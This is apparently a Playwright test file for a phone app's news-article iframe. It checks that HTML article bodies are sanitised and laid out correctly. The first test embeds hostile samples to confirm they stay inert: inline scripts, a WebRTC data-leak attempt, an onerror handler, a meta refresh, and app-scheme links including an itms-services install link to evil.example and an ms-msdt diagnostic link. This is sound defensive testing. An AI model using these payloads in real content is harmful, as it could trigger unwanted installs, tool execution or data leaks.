/*
 * Checks how an article's HTML body behaves and looks inside its iframe on a phone. Both tests
 * build a body, give it to the backend as the one news entry and answer picture requests
 * themselves, all before they log in and open the article. The first fills the body with scripts,
 * app links, an anchor, a video and an outside link, then reads the addresses the app handed on
 * and the requests that reached the recorder. The second gives a body written for a wide page and
 * measures its layout.
 */
import { PNG } from 'pngjs';

import { expect, test, DEMO_PASSWORD, DemoUsers } from './fixtures';
import { recordHandedAddresses } from './helpers/network';
import { expectNoSidewaysScroll, PHONE } from './helpers/phone';
import { shown, snap } from './helpers/screen';
import { loginAs } from './helpers/session';

// The taps below throw in a browser context without touch, so the settings in force here have to
// provide it.
test.use(PHONE);

/** Time for a request or a navigation that slipped through to happen. */
const SETTLE_MS = 700;

/**
 * Only the id, title and HTML body vary. The title is also what openArticle looks for on the
 * screen, so it has to point to one entry there.
 */
function article(id: number, titulo: string, detalle: string) {
  return {
    id,
    titulo,
    subtitulo: 'Cuerpo de prueba',
    strFecha: '01/12/2025',
    tag: 'Prueba',
    detalle,
  };
}

/**
 * Goes from log-in through the Home tile and the list to the article. The address check shows that
 * the app moved to the article, not that its body has loaded, so callers wait for something in the
 * frame themselves.
 */
async function openArticle(page: import('@playwright/test').Page, titulo: string) {
  await loginAs(page, DemoUsers.student, DEMO_PASSWORD);
  await shown(page.getByRole('button', { name: 'Noticias', exact: true })).tap();
  await shown(page.getByText(titulo)).tap();
  await expect(page).toHaveURL(/\/news\/article\//);
}

/** A picture of the given size, served where an https address of the body points. */
function picture(width: number, height: number): Buffer {
  const png = new PNG({ width, height });
  // The pixel data holds four bytes for each pixel, red, green, blue and alpha, so the loop moves
  // on by four.
  for (let at = 0; at < png.data.length; at += 4) {
    png.data[at] = 0x00;
    // at / 4 is the pixel's number and the remainder its column, so green rises by one every 20
    // columns. It starts at 53, and at a width of 1600 the last column gives 132.95, stored as
    // 132. A column from 4060 on would pass 255 and wrap to 0.
    png.data[at + 1] = 0x35 + ((at / 4) % width) / 20;
    png.data[at + 2] = 0x67;
    png.data[at + 3] = 0xff;
  }
  return PNG.sync.write(png);
}

test('a body runs nothing, its links and its video leave through the policy, its anchor scrolls', async ({
  page,
  backend,
  recorder,
}) => {
  // The recorder's own host and port under the stun scheme, so the peer connection in the body is
  // aimed at the same server as its other requests.
  const stun = recorder.origin.replace('http://', 'stun:');
  // Thirty paragraphs put the last heading far below the first view, which gives the anchor a
  // distance to scroll.
  const filler = Array.from(
    { length: 30 },
    (_, at) => `<p>Párrafo ${at + 1} del reglamento.</p>`,
  ).join('');
  // Each thing the body tries leaves its own trace. A script that ran would turn the text of "out"
  // into "ran" or "rtc", and the refresh, the fetch and the image would reach the recorder under
  // paths of their own.
  const body =
    '<!DOCTYPE html><html><head><meta http-equiv="refresh" content="1;url=' +
    `${recorder.origin}/refresco"></head><body>` +
    '<p id="out">sin ejecutar</p>' +
    `<script>document.getElementById("out").textContent = "ran"; fetch(${JSON.stringify(`${recorder.origin}/fetch`)});</script>` +
    // What a page would do to send typed text where no policy of its own can stop it.
    `<script>const c = new RTCPeerConnection({ iceServers: [{ urls: ${JSON.stringify(stun)} }] });` +
    'c.createDataChannel("x"); c.createOffer().then((o) => c.setLocalDescription(o));' +
    'document.getElementById("out").textContent = "rtc";</script>' +
    `<img src="${recorder.origin}/imagen" onerror="document.getElementById('out').textContent = 'ran'">` +
    '<p><a href="intent://scan#Intent;scheme=zxing;end">Abrir la app</a></p>' +
    // Handed to the system these would install an app, run a system tool or open a store.
    '<p><a href="itms-services://?action=download-manifest&amp;url=https://evil.example/a.plist">Instalar</a> ' +
    '<a href="ms-msdt:/id PCWDiagnostic">Diagnóstico</a> <a href="market://details?id=x">Tienda</a></p>' +
    '<p><a href="#final">Ir al final</a></p>' +
    '<iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ" title="Acto de colación"></iframe>' +
    `<p><a href="${recorder.origin}/sitio">sitio de la facultad</a></p>` +
    filler +
    '<h2 id="final">Final del reglamento</h2><p>Fin.</p></body></html>';
  await backend.setData({ news: [article(931, 'Cuerpo con de todo', body)] });
  await page.route('https://i.ytimg.com/**', (route) =>
    route.fulfill({ contentType: 'image/png', body: picture(480, 360) }),
  );
  // Recording starts before the article opens, so an address handed on while the body loads is
  // caught too. Each call of handed() reads the list as it stands then.
  const handed = await recordHandedAddresses(page);
  const popups: string[] = [];
  page.context().on('page', (popup) => {
    popups.push(popup.url());
  });

  await openArticle(page, 'Cuerpo con de todo');
  const frame = page.frameLocator('iframe');
  // This also waits for the body: until the frame has loaded there is no such element, and the
  // checks after it would look at an empty document.
  await expect(frame.locator('#out')).toHaveText('sin ejecutar');
  // The browser runs no script of the frame whatever it holds; the cleaning left none.
  const sandbox = (await page.locator('iframe').getAttribute('sandbox')) ?? '';
  expect(sandbox.split(' ')).not.toContain('allow-scripts');
  await expect(frame.locator('script, iframe, meta[http-equiv="refresh"], [onerror]')).toHaveCount(
    0,
  );

  // The app links lost their addresses and go nowhere; a link stays a page, mail or a call.
  for (const name of ['Abrir la app', 'Instalar', 'Diagnóstico', 'Tienda']) {
    // An anchor without an href has no link role, so these four are found by their text instead.
    await frame.getByText(name).tap();
  }
  // The four are the app links just tapped. The anchor and the outside link still have their
  // addresses.
  await expect(frame.locator('a:not([href])')).toHaveCount(4);
  // The anchor scrolls the body to its heading, inside the view.
  const scrolled = () =>
    frame.locator('html').evaluate((html) => html.ownerDocument.defaultView?.scrollY ?? 0);
  expect(await scrolled()).toBe(0);
  await frame.getByRole('link', { name: 'Ir al final' }).tap();
  await expect.poll(scrolled).toBeGreaterThan(300);
  await expect(frame.getByRole('heading', { name: 'Final del reglamento' })).toBeInViewport();
  // An empty list proves something only after a pause, since a handover set off by the taps could
  // arrive late.
  await page.waitForTimeout(SETTLE_MS);
  expect(await handed()).toEqual([]);
  await frame.locator('html').evaluate((html) => html.ownerDocument.defaultView?.scrollTo(0, 0));

  // The video is a card that opens the video's page through the policy.
  const card = frame.getByRole('link', { name: /youtube\.com/ });
  await expect(card).toContainText('Acto de colación');
  await snap(page, 'news-body-card');
  await card.tap();
  // The body names the embed address of the video, and what is handed on is the watch page with
  // the same video id.
  await expect.poll(handed).toEqual(['https://www.youtube.com/watch?v=dQw4w9WgXcQ']);

  // The wait is set up before the tap, because a page that opened earlier would be missed. The
  // condition passes over pages with another address, such as one opened for the video.
  const site = page.context().waitForEvent('page', (popup) => popup.url().endsWith('/sitio'));
  await frame.getByRole('link', { name: 'sitio de la facultad' }).tap();
  await (await site).waitForLoadState();
  // Index 1, because the video's address was handed on first.
  expect((await handed())[1]).toBe(`${recorder.origin}/sitio`);

  await page.waitForTimeout(SETTLE_MS);
  await expect(frame.locator('#out')).toHaveText('sin ejecutar');
  await expect(page).toHaveURL(/\/news\/article\//);
  // The recorder saw the tapped link and nothing else: no refresh, no fetch, no image. This check
  // comes last so that it covers the whole visit.
  expect(recorder.requests).toEqual(['GET /sitio']);
});

test('a long body with a wide table and a big picture reads as an article at 390 px', async ({
  page,
  backend,
}) => {
  await page.route('https://fotos.orvane.edu/**', (route) =>
    route.fulfill({ contentType: 'image/png', body: picture(1600, 900) }),
  );
  const columns = [
    'Materia',
    'Comisión',
    'Lunes',
    'Martes',
    'Miércoles',
    'Jueves',
    'Viernes',
    'Aula',
  ];
  // One table row, with the row's number in each cell: row 2 reads "Análisis Matemático 2",
  // "Comisión 2", "Lunes 2" and so on. Eight such cells need more width than the phone has.
  const row = (at: number) =>
    `<tr>${columns.map((name) => `<td>${name === 'Materia' ? `Análisis Matemático ${at}` : `${name} ${at}`}</td>`).join('')}</tr>`;
  const body =
    // Written for a desktop page: no viewport tag, fixed widths.
    '<html><head><title>Horarios</title></head><body style="width:980px">' +
    '<h1>Horarios del segundo cuatrimestre</h1>' +
    '<p>Estos son los horarios de cursada publicados por la Secretaría Académica para todas ' +
    'las comisiones de primer año. Consultá el aula antes de cada clase.</p>' +
    '<figure><img src="https://fotos.orvane.edu/aula.png" width="1600" height="900" alt="El aula magna">' +
    '<figcaption>El aula magna, recién renovada.</figcaption></figure>' +
    `<table width="1200" border="1"><thead><tr>${columns.map((name) => `<th>${name}</th>`).join('')}</tr></thead>` +
    `<tbody>${[1, 2, 3, 4, 5].map(row).join('')}</tbody></table>` +
    '<h2>Recomendaciones</h2><ul><li>Llegá diez minutos antes.</li><li>Traé tu libreta.</li></ul>' +
    '<blockquote>La puntualidad es parte de la formación.</blockquote>' +
    Array.from(
      { length: 8 },
      (_, at) => `<p>Aviso ${at + 1}: las clases de consulta se anuncian en el campus virtual.</p>`,
    ).join('') +
    '</body></html>';
  await backend.setData({ news: [article(941, 'Horarios con tabla', body)] });

  await openArticle(page, 'Horarios con tabla');
  const frame = page.frameLocator('iframe');
  await expect(
    frame.getByRole('heading', { name: 'Horarios del segundo cuatrimestre' }),
  ).toBeVisible();
  // naturalWidth stays 0 until the picture has loaded. Measured sooner, the layout could pass
  // without the 1600 px picture having had its effect.
  await expect
    .poll(() => frame.locator('img').evaluate((image: HTMLImageElement) => image.naturalWidth))
    .toBe(1600);

  // One call reads all the values, so they describe the same moment. scrollWidth includes content
  // that overflows, while the rectangles give the width of the box as drawn.
  const layout = await frame.locator('html').evaluate((html) => {
    const view = html.ownerDocument.defaultView as Window;
    const body = html.ownerDocument.body;
    const table = body.querySelector('table') as HTMLElement;
    const image = body.querySelector('img') as HTMLElement;
    const text = body.querySelector('p') as HTMLElement;
    return {
      frame: view.innerWidth,
      page: html.scrollWidth,
      image: image.getBoundingClientRect().width,
      table: table.getBoundingClientRect().width,
      tableContent: table.scrollWidth,
      fontSize: view.getComputedStyle(text).fontSize,
      lineHeight: view.getComputedStyle(text).lineHeight,
      color: view.getComputedStyle(text).color,
    };
  });
  expect(layout.frame).toBe(390);
  // Nothing widens the body: the picture fits and the table scrolls within itself.
  expect(layout.page).toBe(390);
  // The picture may take at most 358 px of the 390.
  expect(layout.image).toBeLessThanOrEqual(390 - 32);
  expect(layout.table).toBeLessThanOrEqual(390 - 32);
  // The content is wider than the table's box, so the columns kept their width and were not
  // squeezed to fit.
  expect(layout.tableContent).toBeGreaterThan(layout.table);
  expect(layout).toMatchObject({ fontSize: '16px', lineHeight: '24px', color: 'rgb(0, 0, 0)' });
  await expectNoSidewaysScroll(page, 390, 'with the article');
  await snap(page, 'news-body-article');
});
